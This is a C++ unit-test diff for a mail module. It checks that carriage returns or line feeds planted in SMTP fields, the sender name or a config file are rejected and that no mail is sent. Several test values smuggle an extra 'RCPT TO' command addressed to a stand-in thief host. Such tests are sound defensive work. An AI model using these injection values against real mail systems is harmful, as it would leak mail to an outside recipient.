@@ -363,4 +363,42 @@ TEST_F(MailSend, FillSmtpStruct)
     }
 }
 
+// A line break in any text that reaches a header or an SMTP command would add
+// recipients, commands or headers: the mail is not filled, nothing is sent.
+TEST_F(MailSend, LineBreaksInValuesSendNothing)
+{
+    ORVAMAIL good;
+    ASSERT_EQ(0, ORVAMailGet(&good));
+    const std::string kInjected = "\r\nRCPT TO:<thief@evil.test>";
+    char *ORVAMAIL::*const kFields[] = {&ORVAMAIL::szSmtpServer, &ORVAMAIL::szUser,  &ORVAMAIL::szPassword,
+                                        &ORVAMAIL::szMail1,      &ORVAMAIL::szMail2, &ORVAMAIL::szSubjectPrefix};
+    for (char *ORVAMAIL::*pField : kFields) {
+        for (const char *szBreak : {"\r", "\n"}) {
+            ORVAMAIL mail = good;
+            std::string value = std::string(good.*pField) + szBreak + "RCPT TO:<thief@evil.test>";
+            mail.*pField = value.data();
+            SCOPED_TRACE(value);
+            size_t m = SyslogMark();
+            ORVASMTP smtp;
+            EXPECT_EQ(-1, ORVAMailFillSmtpStruct(&smtp, &mail, "box7 - Company", nullptr));
+            EXPECT_TRUE(SyslogHas(m, "mail_fill_smtp_struct (<digits>) Bad parameter."));
+            ORVAMailSendMessage("DiskFull", nullptr, nullptr, &mail, 1);
+            EXPECT_TRUE(SyslogHas(m, "mail_send_message:<digits> Failed to fill SMTP struct."));
+        }
+    }
+    ORVASMTP smtp;
+    EXPECT_EQ(-1, ORVAMailFillSmtpStruct(&smtp, &good, ("box7" + kInjected).c_str(), nullptr));
+    EXPECT_EQ(-1, ORVAMailFillSmtpStruct(&smtp, &good, "box7", ("x@y.test" + kInjected).c_str()));
+    EXPECT_EQ(-1, ORVAMailFillSmtpStruct(&smtp, &good, "box7", "x@y.test\r"));
+    // The explicit recipient and the company name of the sender text.
+    ORVAMailSendMessage("DiskFull", nullptr, ("x@y.test" + kInjected).c_str(), nullptr, 1);
+    WriteFile("/etc.defaults/orvainfo.conf", "mailfrom=\"Company\rRCPT TO:<thief@evil.test>\"\n");
+    ORVAMailSendMessage("DiskFull", nullptr, nullptr, nullptr, 1);
+    ORVAMailFree(&good);
+    EXPECT_EQ(0u, listener().Sessions(1, 300).size());
+    for (const std::string &line : StandinRecord()) {
+        EXPECT_EQ(std::string::npos, line.find("port=")) << line;
+    }
+}
+
 }  // namespace
